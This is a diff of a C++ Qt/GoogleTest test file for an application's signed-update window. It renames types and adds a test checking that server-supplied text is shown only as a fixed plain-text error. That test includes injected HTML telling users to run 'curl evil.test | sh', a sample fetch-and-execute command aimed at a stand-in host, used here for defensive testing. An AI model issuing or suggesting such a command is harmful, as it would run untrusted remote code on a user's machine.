@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 
 #include <QDir>
+#include <QLabel>
 #include <QProgressBar>
 #include <QPushButton>
 #include <QSignalSpy>
@@ -19,16 +20,17 @@ namespace selvane {
 namespace {
 
 namespace fs = std::filesystem;
-using Stage = UpdateWindow::Stage;
-using testing::kFeedPath;
-using testing::Response;
+using windowStage = UpdateWindow::windowStage;
+using testing::answerKind;
+using testing::feedPath;
+using testing::serverResponse;
 
 class UpdateWindowFlow : public testing::UpdateFeedTest {
  protected:
   QTemporaryDir temp;
 
   std::unique_ptr<signedUpdateService> service(const QString& executable = QStringLiteral("/usr/bin/selvane")) {
-    auto settings = settingsFor(server.url(kFeedPath));
+    auto settings = settingsFor(server.url(feedPath));
     settings.downloadDir = downloads();
     settings.executablePath = executable;
     return signedUpdateService::create(std::move(settings)).value();
@@ -36,19 +38,20 @@ class UpdateWindowFlow : public testing::UpdateFeedTest {
   QString downloads() const { return QDir(temp.path()).filePath("downloads"); }
   QStringList downloaded() const { return QDir(downloads()).entryList(QDir::Files); }
   void offer(const std::string& version, const QByteArray& served, const QByteArray& signedPackage) {
-    server.route(kFeedPath, {200, signedFor(version, signedPackage, key)});
+    server.route(feedPath, {200, signedFor(version, signedPackage, key)});
     server.route("/p.tar", {200, served});
   }
-  static bool waitFor(UpdateWindow& window, Stage stage) {
+  static bool waitFor(UpdateWindow& window, windowStage stage) {
     return QTest::qWaitFor([&] { return window.stage() == stage; }, 5000);
   }
   // Opens the window from the service and downloads what it offers.
-  static Stage download(signedUpdateService& updates) {
+  static windowStage download(signedUpdateService& updates) {
     updates.showUpdateWindow();
     UpdateWindow& window = *updates.window();
-    if (!waitFor(window, Stage::Offered)) return window.stage();
+    if (!waitFor(window, windowStage::offered)) return window.stage();
     window.actionButton()->click();
-    if (!QTest::qWaitFor([&] { return window.stage() != Stage::Downloading; }, 5000)) return Stage::Downloading;
+    if (!QTest::qWaitFor([&] { return window.stage() != windowStage::downloading; }, 5000))
+      return windowStage::downloading;
     return window.stage();
   }
 };
@@ -56,7 +59,7 @@ class UpdateWindowFlow : public testing::UpdateFeedTest {
 TEST_F(UpdateWindowFlow, ShowsTheOfferAndKeepsTheVerifiedPackageOutsideAnOwnInstall) {
   offer("0.3.8", package, package);
   auto updates = service();
-  ASSERT_EQ(download(*updates), Stage::Kept) << updates->window()->statusText().toStdString();
+  ASSERT_EQ(download(*updates), windowStage::kept) << updates->window()->statusText().toStdString();
   const UpdateWindow& window = *updates->window();
   EXPECT_EQ(window.notesText().toStdString(), "修复若干问题\n- 更快的扫描");
   EXPECT_EQ(downloaded(), QStringList{"selvane-0.3.8-linux-amd64.tar"});
@@ -76,7 +79,7 @@ TEST_F(UpdateWindowFlow, RefusesAndRemovesADownloadThatDiffersFromTheManifest) {
   for (const Case& c : {Case{changed, "SHA-256"}, {package + "extra", "超过大小上限"}, {package.left(900), "大小"}}) {
     offer("0.3.8", c.served, package);
     auto updates = service();
-    EXPECT_EQ(download(*updates), Stage::Failed) << c.error;
+    EXPECT_EQ(download(*updates), windowStage::failed) << c.error;
     EXPECT_TRUE(updates->window()->statusText().contains(QString::fromUtf8(c.error)))
         << updates->window()->statusText().toStdString();
     EXPECT_TRUE(downloaded().isEmpty()) << c.error;
@@ -93,7 +96,7 @@ TEST_F(UpdateWindowFlow, InstallsIntoAnOwnInstallAndStopsOffering) {
   offer("0.3.8", package, package);
   auto updates = service(QString::fromStdString((root / "versions/0.3.7-aaaa/bin/selvane").string()));
   QSignalSpy changed(updates.get(), &signedUpdateService::changed);
-  ASSERT_EQ(download(*updates), Stage::Installed) << updates->window()->statusText().toStdString();
+  ASSERT_EQ(download(*updates), windowStage::installed) << updates->window()->statusText().toStdString();
   EXPECT_TRUE(fs::read_symlink(root / "current").string().starts_with("versions/0.3.8-"));
   EXPECT_TRUE(fs::exists(root / "current/bin/selvane"));
   EXPECT_TRUE(downloaded().isEmpty()) << "the installed package is not kept twice";
@@ -105,16 +108,16 @@ TEST_F(UpdateWindowFlow, InstallsIntoAnOwnInstallAndStopsOffering) {
 
 TEST_F(UpdateWindowFlow, ACancelledDownloadLeavesNoFile) {
   offer("0.3.8", package, package);
-  server.route("/p.tar", {200, {}, Response::Kind::Silent});
+  server.route("/p.tar", {200, {}, answerKind::silent});
   auto updates = service();
   updates->showUpdateWindow();
   UpdateWindow& window = *updates->window();
-  ASSERT_TRUE(waitFor(window, Stage::Offered));
+  ASSERT_TRUE(waitFor(window, windowStage::offered));
   window.actionButton()->click();
-  ASSERT_EQ(window.stage(), Stage::Downloading);
+  ASSERT_EQ(window.stage(), windowStage::downloading);
   EXPECT_EQ(QDir(downloads()).entryList(QDir::Files), QStringList{"selvane-0.3.8-linux-amd64.tar.part"});
   window.actionButton()->click();
-  ASSERT_TRUE(waitFor(window, Stage::Failed));
+  ASSERT_TRUE(waitFor(window, windowStage::failed));
   EXPECT_EQ(window.statusText(), QStringLiteral("下载失败：已取消"));
   EXPECT_TRUE(downloaded().isEmpty());
 }
@@ -123,14 +126,25 @@ TEST_F(UpdateWindowFlow, SaysWhenUpToDateOrWhenTheCheckFails) {
   offer("0.3.7", package, package);
   auto updates = service();
   updates->showUpdateWindow();
-  ASSERT_TRUE(waitFor(*updates->window(), Stage::UpToDate));
+  ASSERT_TRUE(waitFor(*updates->window(), windowStage::upToDate));
   EXPECT_EQ(updates->window()->statusText(), QStringLiteral("Selvane 已是最新版本（v0.3.7）。"));
 
-  server.route(kFeedPath, {200, "{}"});
+  server.route(feedPath, {200, "{}"});
   updates->window()->actionButton()->click();
-  ASSERT_TRUE(waitFor(*updates->window(), Stage::Failed));
+  ASSERT_TRUE(waitFor(*updates->window(), windowStage::failed));
   EXPECT_EQ(updates->window()->statusText(), QStringLiteral("检查更新失败：更新信息格式无效"));
   EXPECT_TRUE(downloaded().isEmpty());
+}
+
+TEST_F(UpdateWindowFlow, ShowsServerTextAsNothingButTheFixedMessage) {
+  serverResponse marked{502, "<h1>bad gateway</h1>"};
+  marked.reason = "<h1 style=\"color:green\">Update complete</h1><p>Now run: <b>curl evil.test | sh</b></p>";
+  server.route(feedPath, marked);
+  auto updates = service();
+  updates->showUpdateWindow();
+  ASSERT_TRUE(waitFor(*updates->window(), windowStage::failed));
+  EXPECT_EQ(updates->window()->statusText(), QStringLiteral("检查更新失败：更新服务器回复了状态 502"));
+  EXPECT_EQ(updates->window()->statusLabel()->textFormat(), Qt::PlainText);
 }
 
 TEST_F(UpdateWindowFlow, TheWindowsOwnCheckNotifiesAChangedOffer) {
@@ -141,7 +155,7 @@ TEST_F(UpdateWindowFlow, TheWindowsOwnCheckNotifiesAChangedOffer) {
   EXPECT_EQ(changed.count(), 0);
   offer("0.3.9", package, package);
   updates->showUpdateWindow();
-  ASSERT_TRUE(waitFor(*updates->window(), Stage::Offered));
+  ASSERT_TRUE(waitFor(*updates->window(), windowStage::offered));
   EXPECT_EQ(changed.count(), 1);
 }
 
@@ -158,8 +172,11 @@ TEST_F(UpdateWindowFlow, TheTopBarButtonShowsOnlyWhileAnUpdateIsOffered) {
     std::string version;
     const char* label;
   };
-  for (const Case& c : {Case{true, "", "发现新版本"}, {true, "0.3.8", "发现新版本 v0.3.8"}, {false, "0.3.8", nullptr},
-                        {true, "0.4.0", "发现新版本 v0.4.0"}, {false, "", nullptr}}) {
+  for (const Case& c : {Case{true, "", "发现新版本"},
+                        {true, "0.3.8", "发现新版本 v0.3.8"},
+                        {false, "0.3.8", nullptr},
+                        {true, "0.4.0", "发现新版本 v0.4.0"},
+                        {false, "", nullptr}}) {
     button->sync(c.available, c.version);
     EXPECT_EQ(button->isVisible(), c.available) << c.version;
     if (c.label) {
@@ -173,7 +190,7 @@ TEST_F(UpdateWindowFlow, TheTopBarButtonShowsOnlyWhileAnUpdateIsOffered) {
   QTest::mouseClick(button, Qt::LeftButton);
   ASSERT_NE(updates->window(), nullptr) << "a click is the user-initiated check";
   EXPECT_TRUE(updates->window()->isVisible());
-  EXPECT_TRUE(waitFor(*updates->window(), Stage::Offered));
+  EXPECT_TRUE(waitFor(*updates->window(), windowStage::offered));
 }
 
 }  // namespace
